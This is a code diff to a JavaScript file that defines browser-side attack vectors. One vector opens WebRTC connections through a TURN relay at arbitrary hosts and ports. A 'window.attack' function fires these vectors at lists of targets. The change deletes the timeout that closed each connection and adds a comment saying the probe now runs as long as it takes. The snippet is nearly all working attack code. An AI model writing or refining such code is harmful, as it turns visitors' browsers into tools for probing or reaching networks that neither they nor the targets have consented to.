@@ -332,8 +332,8 @@ const vectors = {
     const peer = new RTCPeerConnection({ iceServers: [{ urls: 'turn:' + host + ':' + port + '?transport=tcp', username: 'u', credential: 'p' }], iceTransportPolicy: 'relay' });
     peer.createDataChannel('x');
     peer.onicegatheringstatechange = () => { if (peer.iceGatheringState === 'complete') { peer.close(); done('gathered'); } };
+    // Left to gather as long as it takes: a busy machine's TURN allocations come late, and the page goes anyway.
     peer.createOffer().then((offer) => peer.setLocalDescription(offer)).catch(() => done('refused'));
-    setTimeout(() => peer.close(), 2400);
   }),
 };
 window.attack = (rows) => ready.then(() => Promise.all(rows.map((row) => vectors[row.vector]('http://' + row.host + ':' + row.port, row.host, row.port))));
